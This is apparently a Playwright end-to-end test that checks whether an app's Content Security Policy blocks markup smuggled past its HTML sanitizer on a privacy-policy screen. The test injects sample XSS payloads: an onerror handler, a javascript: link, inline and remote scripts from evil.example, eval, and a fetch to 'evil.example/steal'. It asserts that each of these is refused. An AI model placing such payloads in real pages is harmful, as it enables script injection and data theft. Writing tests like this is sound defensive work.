import type { Page } from 'playwright-core';
import { DEMO_LOGIN } from '../mock-service/demo_login.mjs';
import { test } from './harness';
import { consentDocumentsIn } from './steps';

declare global {
  interface Window {
    /** What the policy refused, in order: the directive and the address or "inline"/"eval". */
    __refused: Array<{ directive: string; blocked: string }>;
    /** What smuggled code managed to run. */
    __ran: string[];
  }
}

/** Listens before any of the app's own code runs; the test's own scripts go around the policy. */
async function watchPolicy(page: Page) {
  await page.addInitScript(() => {
    window.__refused = [];
    window.__ran = [];
    document.addEventListener('securitypolicyviolation', (event) => {
      window.__refused.push({ directive: event.effectiveDirective, blocked: event.blockedURI });
    });
  });
}

const refused = (page: Page) => page.evaluate(() => window.__refused);

test('the content policy refuses a script smuggled past the sanitizer, and the app runs under it', async ({
  page,
  appUrl,
  mockUrl,
  screenshot,
}) => {
  await watchPolicy(page);
  const documents = consentDocumentsIn(page);
  await page.goto(appUrl);
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  if (!policy?.includes(`connect-src 'self' ${mockUrl}/v1/ ${mockUrl}`))
    throw new Error(`the policy does not name the build's bases: ${policy}`);

  // The consent document is service HTML, shown through the sanitizer.
  await documents;
  await page.getByText('《隐私政策》').tap();
  const text = page.locator('.tv-html-text');
  await text.waitFor();
  if ((await refused(page)).length > 0)
    throw new Error(`refused on the way: ${JSON.stringify(await refused(page))}`);

  // As if the sanitizer had let all of it through.
  await text.evaluate((element, foreign) => {
    element.innerHTML =
      `<img src="data:," onerror="window.__ran.push('onerror')">` +
      `<a id="smuggled-link" href="javascript:window.__ran.push('link')">x</a>` +
      `<iframe src="${foreign}/frame"></iframe>` +
      `<object data="${foreign}/plugin"></object>` +
      `<img src="http://127.0.0.2:9/tracker.png">`;
    const inline = document.createElement('script');
    inline.textContent = "window.__ran.push('inline')";
    element.append(inline);
    const remote = document.createElement('script');
    remote.src = 'https://evil.example/x.js';
    element.append(remote);
    const style = document.createElement('style');
    style.textContent = 'body { display: none }';
    element.append(style);
  }, mockUrl);
  await page.locator('#smuggled-link').click();
  // Later, from a timer: the test's own evaluation may eval, the page's code may not.
  const evaluated = await page.evaluate(
    () =>
      new Promise<string>((resolve) =>
        setTimeout(() => {
          try {
            // biome-ignore lint/security/noGlobalEval: the policy must refuse exactly this.
            eval("window.__ran.push('eval')");
            resolve('ran');
          } catch (error) {
            resolve(error instanceof Error ? error.name : 'thrown');
          }
        }),
      ),
  );
  const fetched = await page.evaluate(() =>
    fetch('https://evil.example/steal').then(
      () => 'sent',
      () => 'refused',
    ),
  );
  // Each refusal is reported as an event of its own; the smuggled pieces are done once all of them are in.
  const expected = [
    'script-src-attr',
    'script-src-elem',
    'script-src',
    'frame-src',
    'object-src',
    'img-src',
    'style-src-elem',
    'connect-src',
  ];
  await page
    .waitForFunction(
      (wanted) =>
        wanted.every((directive) => window.__refused.some((entry) => entry.directive === directive)),
      expected,
    )
    .catch(() => {});
  const ran = await page.evaluate(() => window.__ran);
  if (ran.length > 0 || evaluated === 'ran' || fetched === 'sent')
    throw new Error(`smuggled code ran: ${JSON.stringify({ ran, evaluated, fetched })}`);
  const directives = new Set((await refused(page)).map((entry) => entry.directive));
  for (const directive of expected)
    if (!directives.has(directive)) throw new Error(`nothing refused by ${directive}: ${[...directives]}`);
  if (!(await page.locator('body').isVisible())) throw new Error('a smuggled style hid the page');
  await screenshot('csp-smuggled');

  // The app's own road to the home shell meets no refusal.
  const before = (await refused(page)).length;
  await page.getByRole('button', { name: 'Back' }).last().tap();
  await page.getByTestId('username').fill(DEMO_LOGIN.username);
  await page.getByTestId('password').fill(DEMO_LOGIN.password);
  await page.getByRole('checkbox').tap();
  await page.getByTestId('login').tap();
  await page.getByTestId('tab-2').waitFor();
  await page.getByTestId('tab-3').tap();
  await page.getByTestId('my-site').waitFor();
  const after = (await refused(page)).slice(before);
  if (after.length > 0) throw new Error(`the app was refused: ${JSON.stringify(after)}`);
});
